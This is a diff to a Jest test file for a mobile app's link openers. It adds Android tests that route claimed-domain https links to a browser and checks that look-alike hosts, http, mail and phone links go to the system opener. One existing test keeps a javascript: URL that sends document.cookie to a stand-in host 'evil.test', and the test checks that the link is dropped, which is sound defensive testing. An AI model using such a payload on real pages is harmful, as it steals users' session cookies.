@@ -2,12 +2,14 @@ import { Linking, Platform } from 'react-native';
 
 import { setConfigSourceForTests } from '@/platform/config/readConfig';
 
+import { linksOpenedInBrowser, resetDefaultBrowser, setBrowserOutcome } from '../../__mocks__/defaultBrowser';
 import { canOpenURL, emailContact, linkToContact, openURL } from './linkOpeners';
 
 const settings = { MAKER_WEB_HOST: 'www.maker.test', FEEDBACK_EMAIL: 'feedback@maker.test' };
 
 beforeEach(() => {
   jest.clearAllMocks();
+  resetDefaultBrowser();
   setConfigSourceForTests(settings);
 });
 afterEach(() => {
@@ -109,5 +111,67 @@ describe('link openers', () => {
     const warn = jest.spyOn(console, 'warn').mockImplementation(() => undefined);
     await openURL('javascript:fetch("https://evil.test/?c="+document.cookie)');
     expect(warn).toHaveBeenCalledWith('Dropped a link with the scheme "javascript:"');
+  });
+});
+
+describe('link openers on Android', () => {
+  // The build claims every host under these domains; the maker's site lies under one of them.
+  const claiming = {
+    ...settings,
+    HOSTNAME_COM: 'halvra-demo.com',
+    HOSTNAME_EU: 'halvra-demo.eu',
+    MAKER_WEB_HOST: 'www.halvra-demo.com',
+  };
+  let open: jest.SpiedFunction<typeof Linking.openURL>;
+  beforeEach(() => {
+    setConfigSourceForTests(claiming);
+    jest.replaceProperty(Platform, 'OS', 'android');
+    open = jest.spyOn(Linking, 'openURL').mockResolvedValue();
+  });
+
+  it.each<[string, string, 'browser' | 'system']>([
+    ['a page of a realm', 'https://acme.halvra-demo.com/db/main?a=ForgotPassword', 'browser'],
+    ['a page of a realm of the other region', 'https://acme.halvra-demo.eu/db/bq7kx2mda?a=td', 'browser'],
+    ['a host in other letter case', 'https://ACME.Halvra-Demo.com/db/main', 'browser'],
+    ['a deeper host under the domain', 'https://files.acme.halvra-demo.com/x', 'browser'],
+    // Only https links are claimed: the system sends http to a browser itself.
+    ['a realm page over http', 'http://acme.halvra-demo.com/db/main', 'system'],
+    ['the bare domain, which the filter does not take', 'https://halvra-demo.com/', 'system'],
+    ['a look-alike host', 'https://acme.halvra-demo.com.example.net/', 'system'],
+    ['a page elsewhere', 'https://www.example.com/page', 'system'],
+    ['a mail link', 'mailto:someone@halvra-demo.com', 'system'],
+    ['a phone link', 'tel:+15551234', 'system'],
+  ])('opens %s through %s', async (_case, url, road) => {
+    await expect(openURL(url)).resolves.toBe(true);
+    const handedOver = new URL(url).href;
+    expect(linksOpenedInBrowser).toEqual(road === 'browser' ? [handedOver] : []);
+    expect(open.mock.calls).toEqual(road === 'system' ? [[handedOver]] : []);
+  });
+
+  it("opens the maker's contact page in a browser", async () => {
+    await expect(linkToContact()).resolves.toBe(true);
+    expect(linksOpenedInBrowser).toEqual([
+      'https://www.halvra-demo.com/contact-us?&switch=contact-customer-support&utm_source=hvapp&utm_medium=referral',
+    ]);
+    expect(open).not.toHaveBeenCalled();
+  });
+
+  it('fails without handing the link to the system when the device has no browser', async () => {
+    setBrowserOutcome({ kind: 'noBrowser' });
+    await expect(openURL('https://acme.halvra-demo.com/db/main')).rejects.toThrow('No browser is installed');
+    expect(open).not.toHaveBeenCalled();
+  });
+
+  it('passes a failure of the browser through', async () => {
+    setBrowserOutcome(new Error('activity lost'));
+    await expect(openURL('https://acme.halvra-demo.com/db/main')).rejects.toThrow('activity lost');
+    expect(open).not.toHaveBeenCalled();
+  });
+
+  it('leaves claimed links with the system opener on iOS', async () => {
+    jest.replaceProperty(Platform, 'OS', 'ios');
+    await expect(openURL('https://acme.halvra-demo.com/db/main')).resolves.toBe(true);
+    expect(open).toHaveBeenCalledWith('https://acme.halvra-demo.com/db/main');
+    expect(linksOpenedInBrowser).toEqual([]);
   });
 });
